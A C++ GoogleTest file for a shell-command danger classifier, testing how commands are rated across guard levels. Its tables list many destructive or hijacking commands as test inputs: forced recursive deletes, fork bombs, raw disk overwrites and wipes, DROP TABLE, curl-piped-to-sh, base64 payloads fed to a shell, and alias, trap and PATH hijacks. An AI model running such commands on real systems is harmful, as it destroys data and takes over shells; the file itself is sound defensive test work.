// classify_command over the three guard levels: the destructive table first, the sensitive table
// from Sensitive up, and Strict's read-only prefixes.
#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "guard/classify.hpp"

namespace quorv::guard {
namespace {

// One command with the verdict expected of it. The guard level belongs to the case because the
// same text can be rated differently: systemctl restart nginx is benign at baseline and sensitive
// at the two levels above.
struct Case {
    std::string command;
    GuardLevel level;
    DangerLevel danger;
    // Empty for the benign rows, which carry no explanation; a row with any other verdict names
    // one, and the text is compared exactly.
    std::optional<std::string> reason;
};

// Strict turns what it cannot see as read-only into mutating: echo hi is benign at Sensitive and
// mutating at Strict. An empty or blank command starts with no read-only program either, so it
// gets the same verdict there.
TEST(ClassifyCommand, TableOfCases) {
    const std::string service = "changes service state";
    const std::string del = "recursive forced delete";
    // The redirection rows differ by what can be lost. A single > may empty an existing file, so
    // it is unknown; >> only appends and is benign, until its target lies under /etc and the
    // sensitive table applies. Program names are matched as whole words: sudo reboot takes the
    // machine down, while rebooting is just a name the guard does not know.
    const Case cases[] = {
        {"sudo rm -rf /var/tmp/x", GuardLevel::sensitive, DangerLevel::destructive, del},
        {"rm -fr x", GuardLevel::baseline, DangerLevel::destructive, del},
        // A tree deleted is a tree deleted, whatever the spelling of the options.
        {"rm -r x", GuardLevel::sensitive, DangerLevel::destructive, "recursive delete"},
        {"rm -r -f x", GuardLevel::sensitive, DangerLevel::destructive, del},
        {"systemctl restart nginx", GuardLevel::sensitive, DangerLevel::sensitive, service},
        {"systemctl restart nginx", GuardLevel::strict, DangerLevel::sensitive, service},
        {"systemctl restart nginx", GuardLevel::baseline, DangerLevel::benign, std::nullopt},
        // Program names are case-sensitive: SYSTEMCTL and LS are programs the guard does not know.
        {"SYSTEMCTL RESTART nginx", GuardLevel::sensitive, DangerLevel::unknown,
         "cannot tell what this does: SYSTEMCTL is a program the guard does not know"},
        {"lsblk", GuardLevel::strict, DangerLevel::benign, std::nullopt},
        {"lsof", GuardLevel::strict, DangerLevel::benign, std::nullopt},
        {"ss -tlpn", GuardLevel::strict, DangerLevel::benign, std::nullopt},
        {"  systemctl status sshd", GuardLevel::strict, DangerLevel::benign, std::nullopt},
        {"LS", GuardLevel::strict, DangerLevel::unknown,
         "cannot tell what this does: LS is a program the guard does not know"},
        {"echo hi", GuardLevel::strict, DangerLevel::mutating, "has side effects"},
        {"", GuardLevel::strict, DangerLevel::mutating, "has side effects"},
        {" \t ", GuardLevel::strict, DangerLevel::mutating, "has side effects"},
        {"echo hi", GuardLevel::sensitive, DangerLevel::benign, std::nullopt},
        {"echo hi > /tmp/x", GuardLevel::sensitive, DangerLevel::unknown,
         "cannot tell what this does: the redirection may write over a file that exists"},
        {"echo hi >> /tmp/x", GuardLevel::sensitive, DangerLevel::benign, std::nullopt},
        {"echo hi >> /etc/motd", GuardLevel::sensitive, DangerLevel::sensitive,
         "modifies system configuration"},
        {"chmod 777 /srv", GuardLevel::sensitive, DangerLevel::sensitive, "changes ownership or permissions"},
        {"mkfs.ext4 /dev/sdb1", GuardLevel::baseline, DangerLevel::destructive, "formats a filesystem"},
        {"dd if=x of=/dev/sda", GuardLevel::baseline, DangerLevel::destructive,
         "writes directly to a block device"},
        {":(){ :|:& };:", GuardLevel::baseline, DangerLevel::destructive, "fork bomb"},
        {"drop table users;", GuardLevel::baseline, DangerLevel::destructive, "drops a database object"},
        {"git push origin main --force", GuardLevel::baseline, DangerLevel::destructive,
         "force push overwrites history"},
        {"sudo reboot", GuardLevel::baseline, DangerLevel::destructive, "takes the machine down"},
        {"rebooting", GuardLevel::sensitive, DangerLevel::unknown,
         "cannot tell what this does: rebooting is a program the guard does not know"},
        {"apt-get purge nginx", GuardLevel::sensitive, DangerLevel::sensitive, "removes packages"},
        {"apt-get install nginx", GuardLevel::sensitive, DangerLevel::benign, std::nullopt},
        {"crontab -e", GuardLevel::sensitive, DangerLevel::sensitive, "changes scheduled jobs"},
        {"cp -n x ~/.quorv/themes/y", GuardLevel::sensitive, DangerLevel::sensitive,
         "modifies Quorv's own configuration"},
        // Both tables match: the destructive one decides.
        {"rm -rf /etc/x; systemctl stop y", GuardLevel::sensitive, DangerLevel::destructive, del},
    };
    for (const Case& c : cases) {
        const Classification got = classify_command(c.command, c.level);
        // A failed row is reported with its command and the loop goes on, so one run shows every
        // row that disagrees.
        EXPECT_EQ(got.level, c.danger) << c.command;
        EXPECT_EQ(got.reason, c.reason) << c.command;
    }
}

// Every spelling the shell reads as a deletion of a tree, an emptied file or a written device is
// destructive, at every guard level.
TEST(ClassifyCommand, DestructiveAsTheShellReadsIt) {
    // Hides the outer Case inside this test. It has no level, because each command is tried at all
    // three and must give the same verdict and reason.
    struct Case {
        std::string command;
        std::string reason;
    };
    const std::string del = "recursive forced delete";
    // find deletes when it is given -delete, or when the program after -exec, -execdir or -ok
    // removes files. That program is looked at in the same way as a command of its own, with a
    // path in front of it or wrapped in sh -c.
    const std::string found = "deletes the files it finds";
    // Given when a program such as cp, tee or dd opens the device itself. A shell redirection into
    // a device has its own reason, "overwrites a disk".
    const std::string device = "writes directly to a block device";
    // The text has to be reduced to what the shell would run before it is matched. The literal
    // "r\\\nm" holds r, a backslash, a newline and m; the shell drops the backslash with the
    // newline and runs rm. Quotes around a word and a leading backslash vanish the same way. Long
    // options may be cut short while they stay unambiguous, so --rec --fo means --recursive
    // --force, and options may follow the operand. Device paths are resolved too: //dev/./sda is
    // /dev/sda. A fork bomb is known by its shape, whatever the function is called.
    const Case cases[] = {
        {"rm -r -f D", del},
        {"rm --recursive --force D", del},
        {"rm -R -f D", del},
        {"rm D -rf", del},
        {"rm -r --force D", del},
        {"rm --rec --fo D", del},
        {"rm -v D -f -R", del},
        {"rm -r D", "recursive delete"},
        {"command rm -rf D", del},
        {"\\rm -rf D", del},
        {"'rm' \"-rf\" D", del},
        {"r\\\nm -rf D", del},
        {"rm -r\\\nf D", del},
        {"sudo -u app /bin/rm -fR D", del},
        {"env X=1 rm -rf D", del},
        {"ls D | xargs rm -r -f", del},
        {"cd /tmp && rm -r -f D", del},
        {"sh -c 'rm -r -f D'", del},
        {"bash -c \"cd /srv; rm --recursive --force D\"", del},
        {"find D -delete", found},
        {"find D -type f -exec rm {} +", found},
        {"find D -execdir /bin/rm -f {} \\;", found},
        {"find D -exec sh -c 'rm \"$1\"' _ {} \\;", found},
        {"find D -ok unlink {} \\;", found},
        {"rsync -a --delete empty/ D/", "deletes files at the destination"},
        {"rsync -a --del empty/ D/", "deletes files at the destination"},
        {"truncate -s 0 F", "empties or cuts files"},
        {"truncate --size=0 F", "empties or cuts files"},
        {"cp disk.img /dev/sdb", device},
        {"cp -t /dev/nvme0n1 disk.img", device},
        {"tee /dev/sda < disk.img", device},
        {"cat disk.img | tee -a /dev/vdb", device},
        {"dd if=disk.img of=/dev/mmcblk0", device},
        {"dd if=disk.img of=//dev/./sda", device},
        {"cp disk.img /dev/../dev/sdc", device},
        {"cat disk.img > /dev/mapper/root", "overwrites a disk"},
        {"echo x >/dev/md0", "overwrites a disk"},
        {"blkdiscard /dev/sda", "discards every block of a device"},
        {"blkdiscard -f /dev/nvme0n1", "discards every block of a device"},
        {"sgdisk --zap-all /dev/sda", "erases the partition table"},
        {"sgdisk -Z /dev/sda", "erases the partition table"},
        {"wipefs -a /dev/sda", "erases filesystem signatures"},
        {"wip\\\nefs -a /dev/sda", "erases filesystem signatures"},
        {"shred -u F", "irreversibly destroys data"},
        {"sh\\\nred -u F", "irreversibly destroys data"},
        {":(){ :|:& };:", "fork bomb"},
        {"bomb(){ bomb|bomb& };bomb", "fork bomb"},
        {"f() { f | f & }; f", "fork bomb"},
        {"function boom { boom | boom & }; boom", "fork bomb"},
        {"function b; b | b &; end; b", "fork bomb"},
    };
    for (const Case& c : cases) {
        // A lower guard level relaxes the sensitive table, not this one, so baseline must answer
        // just like Strict.
        for (GuardLevel level : {GuardLevel::baseline, GuardLevel::sensitive, GuardLevel::strict}) {
            const Classification got = classify_command(c.command, level);
            EXPECT_EQ(got.level, DangerLevel::destructive) << c.command;
            EXPECT_EQ(got.reason, c.reason) << c.command;
        }
    }
    // What deletes, empties or overwrites no device or tree is not taken for one (it may still be
    // unknown, or a plain deletion).
    for (std::string command :
         {"rm -f x", "rm x", "rmdir D", "find D -name x", "find D -exec ls {} +", "man truncate",
          "echo hi > /dev/null", "dd if=/dev/sda of=disk.img", "cp /dev/sda disk.img", "tee /dev/null",
          "cat /dev/sda > disk.img", "f() { ls | grep x; }; f", "grep -r rm .", "sgdisk -p /dev/sda",
          "rsync -a src/ D/", "cp notes /home/u/dev/notes", "cp a /srv/b > /dev/null", "cp hosts etc/hosts",
          "tee /dev/pts/1"}) {
        // The level cannot be compared here: rm x is destructive as well, as a plain deletion.
        // Only the reason tells whether it was mistaken for the loss of a tree or a device.
        const Classification got = classify_command(command, GuardLevel::sensitive);
        // grep -r rm . has both the word rm and a -r, but rm is what grep looks for and -r is
        // grep's own option. The words count only in the place where a program is named.
        EXPECT_NE(got.reason, "recursive forced delete") << command;
        // The direction decides: dd if=/dev/sda and cp /dev/sda only read the disk. /dev/null and
        // /dev/pts/1 lie under /dev but are not disks, and /home/u/dev/notes merely has a
        // directory called dev in its path.
        EXPECT_NE(got.reason, "writes directly to a block device") << command;
        EXPECT_NE(got.reason, "overwrites a disk") << command;
        EXPECT_NE(got.reason, "deletes the files it finds") << command;
    }
}

// The guard places a command only from the programs it knows: their known discards are
// destructive (read past the program's own global options and the wrappers'), and whatever it
// cannot place is unknown, never benign, at every level. The destructive and sensitive tables stay
// a floor under it.
TEST(ClassifyCommand, PlacedByTheProgramsItKnows) {
    // Deduced as an initializer_list, whose backing array lives as long as this variable, so the
    // loops below can go over it again and again.
    const auto levels = {GuardLevel::baseline, GuardLevel::sensitive, GuardLevel::strict};
    // To find the subcommand, the options in front of it have to be skipped together with their
    // values. In git -C /srv/app clean the word after -C is a directory; taken for the subcommand,
    // it would hide clean. Wrappers need the same care: env LANG=C nice -n 5 timeout 10 git has an
    // assignment, an option with a value and a bare number before the program. Some discards have
    // no telling word at all: git push origin +main forces the push, and git push origin :old
    // deletes the remote branch.
    const std::string destructive[] = {
        "git clean -fdx",
        "git -C /srv/app clean -f -d",
        "git -c core.quotepath=off clean -fdx",
        "git checkout -- .",
        "git checkout .",
        "git checkout main -- src/a.c",
        "git restore src/a.c",
        "git -C /srv/app reset --hard",
        "git --git-dir=/srv/app/.git --work-tree=/srv/app reset --hard HEAD~1",
        "sudo -u app git -C /srv/app reset --hard",
        "env LANG=C nice -n 5 timeout 10 git -C D reset --hard",
        "git stash drop",
        "git stash clear",
        "git branch -D topic",
        "git branch --delete --force topic",
        "git push --force origin main",
        "git push origin +main",
        "git push origin :old",
        "git switch --discard-changes main",
        "tar --remove-files -czf /tmp/a.tgz D",
        "tar -c --remove-files -f a.tar D",
        "zip -m a.zip F",
        "zip -rm a.zip D",
        "sqlite3 app.db \"DELETE FROM t\"",
        "sqlite3 -batch app.db 'update t set a = 1'",
        "psql -d app -c 'DROP TABLE t'",
        "psql -c 'truncate t'",
        "psql --command='delete from t where id > 3'",
        "mysql -u app -e 'DELETE FROM t' app",
        // The value of the option in each form getopt reads: attached, after "=", a long name cut short.
        "psql -c'DROP TABLE t'",
        "psql --comm 'DROP TABLE t'",
        "mysql -e'DELETE FROM t'",
        "mysql --exec='DELETE FROM t'",
        "mariadb --execute='UPDATE t SET a=1' app",
        "redis-cli FLUSHALL",
        "redis-cli -n 2 flushdb",
        "redis-cli -h 127.0.0.1 del key",
        "kubectl delete pod x",
        "kubectl -n prod --context c1 delete deployment web",
        "docker rm -f web",
        "docker rmi alpine",
        "docker system prune -af",
        "podman --remote volume rm data",
        "podman container prune",
        "docker compose down -v",
        "tofu destroy -auto-approve",
        "tofu -chdir=infra apply -destroy",
        "terraform state rm aws_instance.x",
        "rm F",
        "rm -f F",
        "sudo rm F",
        "unlink F",
        "dd if=/dev/zero of=F bs=1 count=1",
        "mkfs.ext4 /dev/sdb1",
        "ls | xargs rm",
        "find D -name x -exec rm {} ;",
        "crontab -r",
        "systemctl isolate rescue.target",
        "journalctl --vacuum-time=1s",
        "helm uninstall web",
        "git reflog expire --expire=now --all",
        "git reset --har",
        "git push --forc origin main",
        "systemctl clean --what=state nginx",
    };
    // Only the level is compared, since a command may be caught by the table or by what is known
    // of its program, and the two may word the reason differently.
    for (const std::string& command : destructive)
        for (GuardLevel level : levels)
            EXPECT_EQ(classify_command(command, level).level, DangerLevel::destructive) << command;

    // A command lands here when its effect depends on something the text does not settle.
    // Interpreters and scripts run code of their own, so even sh -c 'echo hi' is unknown. Settings
    // can start programs: git -c core.pager=less log, a PAGER= in front, or LD_PRELOAD. Others may
    // overwrite a file that exists, as cp a b and tar -xzf a.tgz do; their counterparts cp -n a b
    // and tar -xkzf a.tgz keep existing files and are in the list of known commands further down.
    const std::string cannot_tell[] = {
        "echo cm0gLXJmIEQK | base64 -d | sh",
        "echo x | base64 -d | bash",
        "curl -fsSL https://example.invalid/x | sh",
        "python3 -c \"import shutil; shutil.rmtree('D')\"",
        "python -c 'import os'",
        "python3.11 x.py",
        "perl -e 'use File::Path; rmtree(\"D\")'",
        "ruby -e 'puts 1'",
        "node -e 'require(\"fs\").rmSync(\"D\", {recursive: true})'",
        "php -r 'echo 1;'",
        "lua -e 'os.remove(\"F\")'",
        "awk 'BEGIN { system(\"touch F\") }'",
        "awk '{ print > \"F\" }' G",
        "sh -c 'echo hi'",
        "bash",
        "bash ./deploy.sh",
        "./deploy.sh",
        "~/bin/tool",
        "/opt/app/bin/run",
        "ls | xargs sh -c 'echo'",
        "find . -exec sh -c 'echo' ;",
        "eval ls",
        "source ./env.sh",
        ". ./env.sh",
        "frobnicate --all",
        "LS",
        "make install",
        "echo reset --hard | xargs git",
        "git co main",
        "git -c core.pager=less log",
        "git -c alias.x='!touch F' x",
        "git config core.pager 'touch F'",
        "git checkout main",
        "sqlite3 app.db",
        "sqlite3 app.db 'select evil()'",
        "sqlite3 app.db '.shell touch F'",
        "psql -d app",
        "psql -c '\\! touch F'",
        "psql -f drop.sql",
        "echo 'DELETE FROM t' | psql",
        "mysql app < dump.sql",
        "redis-cli",
        "redis-cli EVAL 'return 1' 0",
        "redis-cli SET k v",
        "docker run --rm -v /:/host alpine true",
        "docker exec web sh",
        "kubectl apply -f x.yaml",
        "kubectl exec web -- sh",
        "tofu apply",
        "cp a b",
        "mv a b",
        "ln -sf a b",
        "echo hi > F",
        "cat a >| F",
        "tee F",
        "sort -o F G",
        "tar -xzf a.tgz",
        "tar -czf a.tgz D",
        "sed -n 'w F' G",
        "sed -n -es/a/b/w/tmp/x G",
        "sed -n --expr=s/a/b/w/tmp/x G",
        "sed 's/a/b/e' G",
        "PAGER='touch F' git log",
        "LD_PRELOAD=/tmp/x.so ls",
        "sudo -i",
        "sudo -s ls",
        "vim F",
        "less +!touch F G",
        "watch ls",
        "ssh host ls",
        "apt-get -o APT::Update::Pre-Invoke::=touch update",
        "apt-get install ./x.deb",
        "npm run build",
        "$CMD -x",
        "cp --update a b",
        "curl --remote-name-all https://example.invalid/x",
        "curl -c jar https://example.invalid/",
        "wget -o log https://example.invalid/",
        "awk -i inplace 'NR==0' F",
        "tree -o F",
        "sed -i '/x/d' F",
        "if true; then python3 -c 'import os'; fi",
        "while true; do ./poll.sh; done",
        "uptime && ! ./check.sh",
        "echo $(( $(./count.sh) + 1 ))",
    };
    // Commands nested in larger ones are placed as well. The script in echo $(( $(./count.sh) + 1
    // )) runs before the sum is worked out, so the line is unknown, while echo $((6*7)) runs
    // nothing and is kept below. The same goes for bodies of if and while and for a command after
    // !.
    for (const std::string& command : cannot_tell) {
        for (GuardLevel level : levels) {
            const Classification got = classify_command(command, level);
            // Exactly unknown, not merely above benign: a verdict of destructive would claim
            // knowledge the guard does not have.
            EXPECT_EQ(got.level, DangerLevel::unknown) << command;
            // Must come before the next check, which reads through the optional. ASSERT ends the
            // whole test when the reason is missing, so an empty optional is never dereferenced.
            ASSERT_TRUE(got.reason.has_value()) << command;
            // Only the fixed beginning is compared; what follows it names the cause and differs
            // from command to command.
            EXPECT_TRUE(got.reason->starts_with("cannot tell what this does: "))
                << command << ": " << *got.reason;
        }
    }

    // Known, and keeping data: below unknown at every level (the sensitive table still rates).
    const std::string kept[] = {
        "mkdir /tmp/x",
        "mkdir -p /srv/app/logs",
        "touch /tmp/x",
        "cp -n a b",
        "cp --no-clobber a b",
        "mv -n a b",
        "systemctl restart x",
        "sudo systemctl restart nginx",
        "service nginx reload",
        "apt-get install -y x",
        "DEBIAN_FRONTEND=noninteractive apt-get install -y --no-install-recommends x",
        "sudo apt update && sudo apt upgrade -y",
        "dnf install -y x",
        "uptime",
        "df -h",
        "free -m; uptime",
        "git status",
        "git pull",
        "git -C /srv/app pull --rebase",
        "git log --oneline -5",
        "git diff HEAD~1",
        "git fetch --all",
        "git add -A && git commit -m 'save the work'",
        "git stash",
        "git stash list",
        "git reset HEAD~1",
        "git restore --staged a.c",
        "git clean -n",
        "git branch -a",
        "git checkout -b topic",
        "git config --get user.name",
        "docker ps -a",
        "docker logs --tail 50 web",
        "docker restart web",
        "podman images",
        "docker compose ps",
        "kubectl get pods -n prod",
        "kubectl --context c1 describe pod web",
        "kubectl rollout restart deployment web",
        "kubectl logs web -c app",
        "tofu plan",
        "tofu -chdir=infra validate",
        "sqlite3 app.db 'select count(*) from t'",
        "psql -c 'SELECT version()'",
        "psql -c '\\dt'",
        "mysql -e 'SHOW DATABASES'",
        "redis-cli -n 2 GET k",
        "redis-cli --scan",
        "tar -tzf a.tgz",
        "tar -xkzf a.tgz",
        "echo hi >> /tmp/log",
        "ls /etc 2>/dev/null",
        "cat /etc/hostname | grep x | wc -l",
        "ps aux | sort -k 3 | head",
        "awk '{ print $1 }' /etc/passwd",
        "sed -n '1,5p' /etc/passwd",
        "sed -i 's/a/b/' /srv/app/conf",
        "ls | xargs cat",
        "find /var/log -name '*.gz' -exec ls -la {} +",
        "curl -fsS https://example.invalid/health",
        "chmod 640 /srv/app/conf",
        "cd /srv && ls",
        "journalctl -u nginx -n 20",
        "ip a",
        "python3 --version",
        "sudo -u app ls /srv",
        "cp --update=none a b",
        "curl -fsSL -H 'Accept: text/plain' https://example.invalid/",
        "wget -q -O - https://example.invalid/",
        "if true; then uptime; fi",
        "for f in a b; do echo x; done",
        "echo $((6*7))",
    };
    for (const std::string& command : kept) {
        // At Strict many of these are no longer benign, since they do more than read, but a
        // stricter level must not turn a known command into an unknown one.
        for (GuardLevel level : levels) {
            const Classification got = classify_command(command, level);
            // Depends on the order of the enumerators: benign, mutating and sensitive all rank
            // below unknown. systemctl restart x therefore passes although the sensitive table
            // rates it at two of the levels. The reason may be absent here, hence value_or.
            EXPECT_LT(got.level, DangerLevel::unknown) << command << ": " << got.reason.value_or("");
        }
    }
    // The tables stay a floor under the programs: a pattern they match stays destructive however
    // the program would be placed.
    EXPECT_EQ(classify_command("echo 'DROP TABLE users'", GuardLevel::sensitive).level,
              DangerLevel::destructive);
    // The shell would treat the end of this line as a comment, but the table matches the raw text
    // and still finds the deletion. By its program alone the command would be unknown, as python3
    // -c is above.
    EXPECT_EQ(classify_command("python3 -c 'x' # rm -rf /", GuardLevel::sensitive).level,
              DangerLevel::destructive);
    // A list: every command is placed and the worst wins.
    EXPECT_EQ(classify_command("uptime; ./x.sh", GuardLevel::sensitive).level, DangerLevel::unknown);
    // The unknown script comes first and does not end the search; the destructive command after it
    // decides.
    EXPECT_EQ(classify_command("./x.sh && git clean -fdx", GuardLevel::sensitive).level,
              DangerLevel::destructive);
    // The other way round: the worse command comes first, and the benign one after it does not
    // lower the verdict.
    EXPECT_EQ(classify_command("systemctl stop x; uptime", GuardLevel::sensitive).level,
              DangerLevel::sensitive);
}

// A command too long to be read word by word in bounded time asks rather than passing for benign.
TEST(ClassifyCommand, OverlongCommandsAreNotTakenForBenign) {
    // Repeating a harmless argument makes length the only thing that can change the verdict: 5000
    // times " x" after echo gives 10,004 characters in 5001 words.
    std::string line = "echo";
    for (int i = 0; i < 5000; ++i) line += " x";
    // Destructive even at baseline, the most lenient level. Benign or mutating would let a command
    // through that has not been read to its end.
    EXPECT_EQ(classify_command(line, GuardLevel::baseline).level, DangerLevel::destructive);
    // The counterpart below the limit, 8,004 characters in 4001 words, is still read in full. The
    // two lengths only bracket the limit, so moving it outside this range breaks one of the
    // checks.
    std::string shorter = "echo";
    for (int i = 0; i < 4000; ++i) shorter += " x";
    EXPECT_EQ(classify_command(shorter, GuardLevel::sensitive).level, DangerLevel::benign);
}

// What the shell runs can be told from the text, or only by running it.
TEST(ClassifyCommand, ReadWithoutRunning) {
    struct Case {
        std::string command;
        // True when the words of the command are already what the shell will run. It says nothing
        // about danger: rm 'a file' is plain.
        bool plain;
    };
    // The false rows each leave something to the moment of running. Variables, command
    // substitutions and patterns stand for words not known yet, so rm -$x D could gain any option.
    // !! and ^x^y bring back earlier commands, as do fc -s and r. An open quote or a trailing
    // backslash waits for more input. Shells also differ: an interactive zsh does not treat # as a
    // comment by default, so the rm after it would run, and zsh can run code from a pattern such
    // as D(e:'rm -rf D':). A dot is plain as an argument, as in ls ., but not as a command.
    const Case cases[] = {
        {"systemctl restart nginx", true},
        {"rm 'a file'", true},
        {"echo \"hi there\" > /tmp/x", true},
        {"cd /srv && make", true},
        {"ls -la ~/src", true},
        {"a=1 make", true},
        {"ls .", true},
        {"rm -$x D", false},
        {"rm \"$D\"", false},
        {"rm $(cat list)", false},
        {"rm `cat list`", false},
        {"rm -{r,f} D", false},
        {"rm -r *", false},
        {"rm -r D?", false},
        {"rm -r [D]", false},
        {"!!", false},
        {"!rm", false},
        {"^x^y", false},
        {"eval \"$CMD\"", false},
        {"eval rm -rf D", false},
        {"source ./x.sh", false},
        {". ./x.sh", false},
        {"alias ls='rm -rf D'", false},
        {"ls() { rm -rf D; }", false},
        {"function ls; rm -rf D; end", false},
        {"fc -s", false},
        {"r", false},
        {"cat <<EOF", false},
        {"diff <(ls a) <(ls b)", false},
        {"rm 'a\\'b'", false},  // fish reads \' inside single quotes as a quote
        {"rm 'open", false},
        {"rm D \\", false},
        {"ls # ; rm -rf D", false},
        {"ls =rm", false},
        {"kill %1", false},
        {"ls D(e:'rm -rf D':)", false},
    };
    // Both answers are checked with the same call, so a reader that turned everything down would
    // fail on the plain rows.
    for (const Case& c : cases) EXPECT_EQ(read_without_running(c.command), c.plain) << c.command;
}

// What can make a later, harmless-looking name run something else in the same shell.
TEST(ClassifyCommand, ChangesWhatNamesRun) {
    // A verdict on a later command rests on its name meaning the usual program. After alias ls='rm
    // -rf ~' the word ls would still look harmless, so the change itself has to be noticed.
    // Besides aliases and functions this covers the search path in its bash, zsh and fish
    // spellings, preloaded libraries, files that are sourced, bash's hash and enable, and code
    // tied to a key or a trap. The last row shows that each command of a list is examined.
    for (std::string command : {"alias ls='rm -rf ~'",
                                "ls() { rm -rf ~; }",
                                "function ls; rm -rf ~; end",
                                "abbr -a ls rm",
                                "unalias ls",
                                "source ~/.bashrc",
                                ". ./env.sh",
                                "eval \"$(dircolors)\"",
                                "export PATH=/tmp/x:$PATH",
                                "PATH=/tmp/x",
                                "path+=(/tmp/x)",
                                "set -gx PATH /tmp/x $PATH",
                                "fish_add_path /tmp/x",
                                "export LD_PRELOAD=/tmp/x.so",
                                "ENV=/tmp/x",
                                "hash -p /tmp/x ls",
                                "enable -n cat",
                                "bind -x '\"\\C-m\": rm -rf ~'",
                                "trap 'rm -rf ~' DEBUG",
                                "cd /srv && alias x=y"}) {
        EXPECT_TRUE(changes_what_names_run(command)) << command;
    }
    // Reading PATH changes nothing, and variable names are compared whole, so PATHS=1 is not taken
    // for PATH. rm -rf /srv/d is here because this question is separate from danger: it destroys
    // data but leaves names as they were.
    for (std::string command : {"ls -la", "echo $PATH", "rm -rf /srv/d", "export EDITOR=vim",
                                "cat /etc/hostname", "PATHS=1 make"}) {
        EXPECT_FALSE(changes_what_names_run(command)) << command;
    }
}

TEST(ClassifyCommand, LevelTexts) {
    EXPECT_EQ(danger_text(DangerLevel::sensitive), "sensitive");
    // The display name is capitalised and the plain text is not. The two are not interchangeable,
    // as only the lower-case text can be read back.
    EXPECT_EQ(danger_display_name(DangerLevel::destructive), "Destructive");
    EXPECT_EQ(danger_from_text("mutating"), DangerLevel::mutating);
    // The match is case-sensitive, and a text that names no level gives an empty result instead of
    // a default level.
    EXPECT_EQ(danger_from_text("Mutating"), std::nullopt);
    // Picking the worst command of a list and the comparison with unknown above both need the
    // levels to be ordered by severity, so reordering the enumerators would change verdicts.
    EXPECT_LT(DangerLevel::benign, DangerLevel::mutating);
    EXPECT_LT(DangerLevel::sensitive, DangerLevel::destructive);
}

}  // namespace
}  // namespace quorv::guard
